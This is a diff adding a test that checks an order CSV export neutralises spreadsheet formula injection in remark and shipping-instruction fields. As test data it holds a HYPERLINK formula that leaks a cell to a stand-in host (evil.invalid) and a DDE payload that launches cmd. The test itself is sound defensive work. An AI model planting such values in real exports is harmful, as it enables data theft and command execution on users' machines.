@@ -44,6 +44,27 @@ describe('the export of orders', () => {
       listPrice: String(line?.listPrice),
     })
   })
+
+  it('writes a remark or note a spreadsheet would run as text it only shows', async () => {
+    const { db } = running.app
+    const first = await db.selectFrom('orders').select('id').orderBy('id').executeTakeFirstOrThrow()
+    const remark = '=HYPERLINK("http://evil.invalid/?leak="&A1,"Click")'
+    const note = "+cmd|' /C calc'!A0"
+    await db
+      .updateTable('order_lines')
+      .set({ remarks: remark, shippinstr: note })
+      .where('order_id', '=', first.id)
+      .where('line_no', '=', 1)
+      .execute()
+    const orders = await placedOrders(db, { since: '2000-01-01' }, running.settings.timeZone)
+    const rows = readCsv(ordersCsv(orders)).rows.map((row) => Object.fromEntries(row.cells))
+    expect(rows).toContainEqual(
+      expect.objectContaining({ remarks: `'${remark}`, shippingInstructions: `'${note}` }) as unknown,
+    )
+    // nothing else begins as a formula would
+    const cells = rows.flatMap((row) => Object.values(row))
+    expect(cells.filter((cell) => /^[=+@]/.test(cell))).toEqual([])
+  })
 })
 
 describe('the time of an exported order', () => {
